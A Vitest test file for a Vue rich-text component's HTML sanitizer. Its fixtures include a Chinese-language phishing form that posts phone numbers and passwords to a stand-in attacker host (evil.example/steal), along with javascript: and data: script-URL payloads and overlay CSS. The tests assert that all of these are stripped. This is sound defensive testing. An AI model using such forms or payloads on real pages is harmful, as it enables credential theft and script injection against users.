// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { sanitizeHtml } from './sanitizeHtml'

/**
 * Parses the cleaned HTML inside a `<template>`, whose content is inert, then moves it into a
 * detached div so tests can query it and read its `innerHTML`.
 */
function rendered(html: string): HTMLElement {
  const template = document.createElement('template')
  template.innerHTML = sanitizeHtml(html)
  const root = document.createElement('div')
  root.append(template.content)
  return root
}

const phishingArticle = `
  <style>body { display: none }</style>
  <h3>账户安全升级</h3>
  <form action="http://evil.example/steal" method="post">
    <input name="phone" placeholder="手机号"><input type="password" name="password">
    <textarea name="note"></textarea><select name="bank"><option>工商银行</option></select>
    <button type="submit">立即验证</button>
  </form>
  <p>请<a href="https://example.com/help" target="_self">查看说明</a>或<a href="javascript:alert(1)">点此</a></p>`

describe('rich text from outside', () => {
  it('drops the phishing form, its fields and any style sheet, and keeps the article text', () => {
    const root = rendered(phishingArticle)
    // By default DOMPurify keeps the children of a forbidden element, so dropping the form does
    // not drop its fields; each tag has to be forbidden by itself. The second argument of `expect`
    // names the tag in a failure.
    for (const tag of ['style', 'form', 'input', 'textarea', 'select', 'option', 'button']) {
      expect(root.querySelector(tag), tag).toBeNull()
    }
    expect(root.innerHTML).not.toContain('evil.example')
    expect(root.querySelector('h3')?.textContent).toBe('账户安全升级')
    // A refused link loses its address but not its words, so the sentence stays whole.
    expect(root.querySelector('p')?.textContent).toBe('请查看说明或点此')
  })

  it.each([
    ['position:fixed;inset:0;z-index:99999;background:#fff', 'background-color: rgb(255, 255, 255)'],
    ['position:fixed;top:0;left:0;right:0;bottom:0', null],
    ['color: red; position: absolute; top: 0; text-align: center', 'color: red; text-align: center'],
    ['font-weight: bold; font-size: 18px; width: 100vw; transform: scale(9)', 'font-weight: bold; font-size: 18px'],
    ['margin: 0 auto; padding: 4px 8px; background-color: #eee', 'margin-top: 0px; margin-right: auto; margin-bottom: 0px; margin-left: auto; padding-top: 4px; padding-right: 8px; padding-bottom: 4px; padding-left: 8px; background-color: rgb(238, 238, 238)'],
  ])('keeps of the inline style %s only %s', (style, kept) => {
    const box = rendered(`<div style="${style}">正文</div>`).querySelector('div')
    expect(box?.getAttribute('style') ?? null).toBe(kept)
  })

  it.each([
    ['https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['HTTP://example.com/', 'HTTP://example.com/'],
    ['javascript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['mailto:a@example.com', null],
    ['#/pages/mine/index', null],
    ['/api/common/user/getVersion', null],
  ])('keeps the link %s only if it is http(s)', (href, kept) => {
    // The sample link brings its own `target` and `rel`, so the checks below prove that both are
    // overwritten, not merely filled in when absent.
    const link = rendered(`<a href="${href}" target="_self" rel="opener">链接</a>`).querySelector('a')
    expect(link?.getAttribute('href') ?? null).toBe(kept)
    if (kept) {
      expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
      expect(link?.getAttribute('target')).toBe('_blank')
    }
  })

  it('opens a clicked link through the platform instead of navigating the app', () => {
    const wrapper = mount(RichText, { props: { html: '<p>见<a href="https://example.com/x">官网</a>与<a href="javascript:void(0)">别处</a></p>' } })
    const [outside, dropped] = wrapper.findAll('a').map((link) => link.element)
    // It must be cancelable, or `defaultPrevented` would stay false whatever the component does.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    outside.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    dropped.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))
    // The second link was stripped of its `href`, so its click finds no address and adds nothing
    // to the list.
    expect(memory.openedUrls).toEqual(['https://example.com/x'])
  })
})
